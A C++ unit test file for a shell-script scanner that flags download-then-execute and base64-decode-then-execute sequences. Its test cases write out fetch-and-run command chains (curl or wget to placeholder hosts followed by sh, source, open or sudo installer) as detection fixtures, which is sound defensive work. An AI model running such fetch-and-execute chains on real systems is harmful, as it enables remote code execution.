#include "rules/shell/script_data_flow.h"

#include <gtest/gtest.h>

namespace tarnu {
namespace {

using ShellGrammar::ScriptFlow;

ScriptFlow flow(RuleConcept concept_, RiskLevel risk, std::string path) {
    return {PasteHit{.concept_ = concept_, .risk = risk}, std::move(path)};
}

std::vector<ScriptFlow> flowsOf(const std::string& script) { return ShellGrammar::scriptFlows(ShellScan(script)); }

TEST(ScriptDataFlow, FindsSplitDownloadAndRun) {
    const std::string get = "curl -fsSL https://h.example/i.sh -o /tmp/i.sh\n";
    struct Case {
        const char* label;
        std::string script;
        std::vector<ScriptFlow> flows;
    };
    const Case cases[] = {
        {"no writes", "echo hi\nsh /tmp/i.sh\n", {}},
        {"run by a shell", get + "sh /tmp/i.sh\n", {flow(RuleConcept::splitDownloadRun, RiskLevel::high, "/tmp/i.sh")}},
        {"run by a relative name", get + "cd /tmp && ./i.sh\n",
         {flow(RuleConcept::splitDownloadRun, RiskLevel::high, "/tmp/i.sh")}},
        {"written bare, run by path", "wget https://h.example/a/i.sh\nbash /opt/x/i.sh\n",
         {flow(RuleConcept::splitDownloadRun, RiskLevel::high, "i.sh")}},
        {"different folders do not meet", "curl -o /a/i.sh https://h.example/x\nbash /b/i.sh\n", {}},
        {"made executable only", get + "chmod +x /tmp/i.sh\n",
         {flow(RuleConcept::splitDownloadRun, RiskLevel::medium, "/tmp/i.sh")}},
        {"mode without execute", get + "chmod 644 /tmp/i.sh\n", {}},
        {"execute removed", get + "chmod -x /tmp/i.sh\n", {}},
        {"run wins over executable", get + "chmod +x /tmp/i.sh\n/tmp/i.sh\n",
         {flow(RuleConcept::splitDownloadRun, RiskLevel::high, "/tmp/i.sh")}},
        {"options and -- before files", get + "chmod -R 755 -- dir /tmp/i.sh\n",
         {flow(RuleConcept::splitDownloadRun, RiskLevel::medium, "/tmp/i.sh")}},
        {"sourced", "curl -o env.sh https://h.example/env\nsource ./env.sh\n",
         {flow(RuleConcept::splitDownloadRun, RiskLevel::high, "env.sh")}},
        {"opened disk image", "curl -L -o ~/Downloads/Thing.dmg https://h.example/t\nopen ~/Downloads/Thing.dmg\n",
         {flow(RuleConcept::splitDownloadRun, RiskLevel::high, "$HOME/Downloads/Thing.dmg")}},
        {"opened document is not run", "curl -o report.pdf https://h.example/r\nopen report.pdf\n", {}},
        {"opened file without extension", "curl -o payload https://h.example/p\nopen payload\n",
         {flow(RuleConcept::splitDownloadRun, RiskLevel::high, "payload")}},
        {"opened zipped app", "curl -o Tool.app.zip https://h.example/t\nopen Tool.app.zip\n",
         {flow(RuleConcept::splitDownloadRun, RiskLevel::high, "Tool.app.zip")}},
        {"rc file value", "curl -o evil.rc https://h.example/e\nbash --rcfile evil.rc\n",
         {flow(RuleConcept::splitDownloadRun, RiskLevel::high, "evil.rc")}},
        {"installer package", "curl -o x.pkg https://h.example/x\nsudo installer -pkg x.pkg -target /\n",
         {flow(RuleConcept::splitDownloadRun, RiskLevel::high, "x.pkg")}},
        {"only the first meeting path", "curl -o a.sh https://h/1\ncurl -o b.sh https://h/2\nsh b.sh\nsh a.sh\n",
         {flow(RuleConcept::splitDownloadRun, RiskLevel::high, "a.sh")}},
    };
    for (const auto& c : cases) EXPECT_EQ(flowsOf(c.script), c.flows) << c.label;
}

TEST(ScriptDataFlow, FindsDecodeAndRun) {
    EXPECT_EQ(flowsOf("echo aGk= | base64 -d > /tmp/p\nchmod +x /tmp/p\n/tmp/p\n"),
              (std::vector<ScriptFlow>{flow(RuleConcept::decodeAndRun, RiskLevel::high, "/tmp/p")}));
    // Sourcing or marking a decoded file executable is no decode flow.
    EXPECT_EQ(flowsOf("echo aGk= | base64 -d > env.sh\nsource env.sh\nchmod +x env.sh\n"), std::vector<ScriptFlow>{});
    // Both flows, download first.
    EXPECT_EQ(flowsOf("echo aGk= | base64 -d > d.sh\ncurl -o g.sh https://h/g\nsh d.sh\nsh g.sh\n"),
              (std::vector<ScriptFlow>{flow(RuleConcept::splitDownloadRun, RiskLevel::high, "g.sh"),
                                       flow(RuleConcept::decodeAndRun, RiskLevel::high, "d.sh")}));
}

TEST(ScriptDataFlow, ReadsInterpreterArguments) {
    EXPECT_EQ(flowsOf("curl -o ignore https://h/x\npython -W ignore x.py\n"),
              (std::vector<ScriptFlow>{flow(RuleConcept::splitDownloadRun, RiskLevel::high, "ignore")}));
    EXPECT_EQ(flowsOf("curl -o x.py https://h/x\npython -W ignore x.py\n"),
              (std::vector<ScriptFlow>{flow(RuleConcept::splitDownloadRun, RiskLevel::high, "x.py")}));
    // perl has no value options: "1" is its operand and the walk stops.
    EXPECT_EQ(flowsOf("curl -o 1 https://h/x\nperl -e 1 x.pl\n"),
              (std::vector<ScriptFlow>{flow(RuleConcept::splitDownloadRun, RiskLevel::high, "1")}));
    EXPECT_EQ(flowsOf("curl -o x.pl https://h/x\nperl -e 1 x.pl\n"), std::vector<ScriptFlow>{});
}

}  // namespace
}  // namespace tarnu
